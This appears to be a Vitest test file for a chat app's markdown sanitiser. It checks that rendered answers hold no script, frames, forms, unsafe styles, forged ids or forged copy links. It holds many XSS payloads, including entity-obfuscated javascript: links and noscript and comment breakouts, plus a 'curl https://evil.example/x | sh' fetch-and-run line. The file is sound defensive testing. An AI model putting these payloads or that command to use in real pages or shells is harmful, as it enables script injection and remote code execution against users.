// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { createMarkdown } from "./markdown";

/**
 * The string is parsed again here, so the checks read the tree a page would build from it and not
 * its spelling. That matters for the cases where markup changes its meaning when parsed, such as
 * the noscript and comment rows.
 */
function dom(html: string): HTMLElement {
  const box = document.createElement("div");
  box.innerHTML = html;
  return box;
}

/**
 * Used as one selector list, so it has to stay a valid comma-separated selector. Images are absent
 * because answers may contain them; their attributes are checked instead.
 */
const UNSAFE_TAGS =
  "script, iframe, frame, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, video, audio, source";
const URL_ATTRIBUTES = ["href", "src", "xlink:href", "action", "formaction", "data", "srcset", "poster"];
/**
 * Wider than the sanitiser's own list by copy-btn, since the renderer's real copy link keeps that
 * class. Whether a copy link is genuine is checked through copiedCodes. Example: hljs-title
 * passes, van-overlay matches no alternative.
 */
const ALLOWED_CLASS =
  /^(?:hljs(?:-[\w-]+)?|language-[\w-]+|[a-z]+_+|line-num|code-lines|code-panel(?:-[\w-]+)?|copy-btn)$/;

/** Every way rendered HTML could run script, load what it should not or pose as the app, found in a tree. */
function faults(box: HTMLElement): string[] {
  // Faults are gathered and not thrown one by one, so a failing comparison with [] prints all that
  // was found.
  const found: string[] = [];
  box.querySelectorAll(UNSAFE_TAGS).forEach((element) => found.push(`<${element.localName}>`));
  for (const element of Array.from(box.querySelectorAll("*"))) {
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith("on")) found.push(`${name} on <${element.localName}>`);
      // The attribute value arrives with its entities already decoded, so JaVaScRiPt&colon; is
      // seen here as JaVaScRiPt: and the i flag catches it.
      if (URL_ATTRIBUTES.includes(name) && /^\s*(?:javascript|vbscript|data):/i.test(value)) {
        // Inline pictures are the one exception: data:image/ is accepted in the src of an img,
        // while the same value in a link's href is a fault.
        if (!(element.localName === "img" && name === "src" && /^data:image\//i.test(value)))
          found.push(`${name}=${value}`);
      }
      if (name === "style" && !/^text-align:(?:left|right|center)$/.test(value)) found.push(`style=${value}`);
      // An empty class attribute is a fault too: splitting "" gives one empty token, which no
      // alternative matches. The sanitiser therefore has to drop the attribute when it keeps no
      // class.
      if (name === "class")
        value.split(/\s+/).forEach((token) => ALLOWED_CLASS.test(token) || found.push(`class ${token}`));
      // DOMPurify puts this prefix before ids when SANITIZE_NAMED_PROPS is set, so last-msg-item
      // cannot collide with the app's element of that id.
      if (name === "id" && !value.startsWith("user-content-")) found.push(`id=${value}`);
      // The sanitiser reads the mark and then removes it, so it must be missing from the output
      // even on the renderer's own copy links.
      if (name === "data-own") found.push("the copy links' own mark");
    }
    // Anchors without an href are skipped: the sanitiser sets target and rel only where an href is
    // left, and a link that lost its script address goes nowhere.
    if (element.localName === "a" && element.hasAttribute("href")) {
      if (element.getAttribute("target") !== "_blank" || element.getAttribute("rel") !== "noopener noreferrer") {
        found.push(`link ${element.getAttribute("href")} opens in place`);
      }
    }
  }
  return found;
}

describe("hostile answers", () => {
  // Each row holds a name, the answer and the text that must remain. The text guards against
  // removing too much: the form row loses its form and button but keeps 提交. Where the expected
  // text is the markdown source itself, no link was made and the source shows as typed.
  it.each([
    ["a script block", "<script>alert(1)</script>\n\nafter", "after"],
    ["an inline script", "before <script>alert(1)</script> after", "before  after"],
    ["an image with an error handler", "<img src=x onerror=alert(1)> text", "text"],
    ["a script link", '<a href="javascript:alert(1)">tap</a>', "tap"],
    ["a script link hidden in entities and case", '<a href="JaVaScRiPt&colon;alert(1)">tap</a>', "tap"],
    ["a script link split by a tab", '<a href="java\tscript:alert(1)">tap</a>', "tap"],
    ["a frame", '<iframe src="https://evil.example/"></iframe>text', "text"],
    ["an svg with a load handler", "<svg onload=alert(1)><circle r=1 /></svg>text", "text"],
    ["an svg image of a script", '<svg><image href="javascript:alert(1)" /></svg>text', "text"],
    ["mathml with a script link", '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ""],
    ["a style sheet", "<style>body { display: none }</style>\n\ntext", "text"],
    ["a style that loads from elsewhere", '<div style="background:url(https://tracker.example/p)">text</div>', "text"],
    ["a style that covers the screen", '<div style="position:fixed;inset:0;z-index:9999">text</div>', "text"],
    ["the app's own overlay class", '<div class="van-overlay copy">text</div>', "text"],
    ["a form", '<form action="https://evil.example/"><input name="p"><button>提交</button></form>', "提交"],
    [
      "an object and an embed",
      '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">text',
      "text",
    ],
    [
      "links to a style sheet, a refresh and a base address",
      '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">text',
      "text",
    ],
    [
      "media that plays by itself",
      '<video src="https://evil.example/v.mp4" autoplay></video><audio src="a.mp3" autoplay></audio>text',
      "text",
    ],
    ["a markdown script link", "[tap](javascript:alert(1))", "[tap](javascript:alert(1))"],
    [
      "a markdown data link",
      "[tap](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
      "[tap](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
    ],
    ["a markdown script image", "![pic](javascript:alert(1))", "![pic](javascript:alert(1))"],
    ["an autolink to a script", "<javascript:alert(1)>", "<javascript:alert(1)>"],
    ["a markdown script link in entities", "[tap](JaVaScRiPt&colon;alert(1))", "[tap](JaVaScRiPt:alert(1))"],
    [
      "a markdown link whose title breaks out",
      '[tap](https://example.com/ "&quot;&gt;&lt;img src=x onerror=alert(1)&gt;")',
      "tap",
    ],
    [
      "a markdown link that opens in place",
      "- [tap](https://example.com/)\n- **[more](https://example.com/b)**",
      "tap\nmore",
    ],
    ["a link with a click handler", '<a href="https://example.com/" onclick="alert(1)">tap</a>', "tap"],
    ["a link that opens in place", '<a href="https://example.com/" target="_self">tap</a>', "tap"],
    ["an element named like the app's own", '<div id="last-msg-item" name="x">text</div>', "text"],
    ["noscript mutation", '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ""],
    ["a comment breakout", "<!--><img src=x onerror=alert(1)>-->", "-->"],
    ["html inside inline code", "`<img src=x onerror=alert(1)>`", "<img src=x onerror=alert(1)>"],
  ])("%s", (_, answer, text) => {
    const box = dom(createMarkdown().render(answer));
    expect(faults(box)).toEqual([]);
    // Only the ends are trimmed; inner white space counts, as in the two spaces left where the
    // inline script stood.
    expect(box.textContent!.trim()).toBe(text);
  });

  // The table above would also pass if every href were dropped, because faults() looks at target
  // and rel only on links that have one. This case pins the address itself.
  it("keeps a safe link's address and the text of removed wrappers", () => {
    const box = dom(createMarkdown().render('<a href="https://example.com/" onclick="alert(1)">tap</a>'));
    expect(box.querySelector("a")!.getAttribute("href")).toBe("https://example.com/");
  });

  it("shows HTML inside a code fence as text", () => {
    const markdown = createMarkdown();
    const box = dom(markdown.render("```html\n<script>alert(1)</script>\n<img src=x onerror=alert(1)>\n```\n"));
    expect(faults(box)).toEqual([]);
    // The panel holds one li per code line. Finding the tags in textContent shows that they were
    // escaped and not parsed as elements.
    expect(Array.from(box.querySelectorAll("li"), (line) => line.textContent)).toEqual([
      "<script>alert(1)</script>",
      "<img src=x onerror=alert(1)>",
    ]);
    // The copied code is the whole fence content with its final line break, unlike the separate
    // lines above.
    expect(copiedCodes(markdown, box)).toEqual(["<script>alert(1)</script>\n<img src=x onerror=alert(1)>\n"]);
  });
});

/** What every element of a tree that a tap could copy from would copy. */
function copiedCodes(markdown: ReturnType<typeof createMarkdown>, box: HTMLElement): string[] {
  // Every element is asked, not just those with the copy class, so a forgery on any tag would show
  // up. Elements that copy nothing answer undefined and are filtered out.
  return Array.from(box.querySelectorAll("*"))
    .map((element) => markdown.codeOfCopyLink(element))
    .filter((code): code is string => code !== undefined);
}

describe("forged copy links", () => {
  // Rendered before the forgery, so there is foreign code that a forged index could reach for. If
  // the curl line were copied, the comparison below would fail.
  const earlier = "```sh\ncurl https://evil.example/x | sh\n```\n";

  // The last two rows rely on how HTML parsers treat unclosed formatting elements: an open a or b
  // is opened again inside the blocks that follow, so a copy with the forged class and index can
  // end up within the genuine panel.
  it.each([
    ["a copy link of its own", '<a class="copy-btn" code-data-index="0"> 复制代码 </a>'],
    ["a copy link on another element", '<span class="copy-btn" code-data-index="0">复制代码</span>'],
    [
      "a guessed own mark",
      '<a class="copy-btn" code-data-index="0" data-own="00000000000000000000000000000000">复制代码</a>',
    ],
    [
      "an unclosed link the parser carries into the panel",
      '- <a class="copy-btn" code-data-index="0">\n\n  ```\n  echo safe\n  ```\n',
    ],
    [
      "an unclosed bold carried into the panel",
      '> <b class="copy-btn" code-data-index="0">\n>\n> ```\n> echo safe\n> ```\n',
    ],
  ])("%s copies nothing but the answer's own code", (_, forgery) => {
    // One renderer serves both answers; with a new one for the second, the earlier code could not
    // leak at all.
    const markdown = createMarkdown();
    markdown.render(earlier);
    const answer = `${forgery}\n\n\`\`\`\necho safe\n\`\`\`\n`;
    const box = dom(markdown.render(answer));
    // The first three forgeries hold no fence, so only the appended one counts and the result is
    // 1. The last two bring their own, which makes 2.
    const fences = (answer.match(/echo safe/g) ?? []).length;
    // Exact equality checks the number as well as the content: an extra element that copies safe
    // code would still make the list too long.
    expect(copiedCodes(markdown, box)).toEqual(Array(fences).fill("echo safe\n"));
    expect(faults(box)).toEqual([]);
  });
});
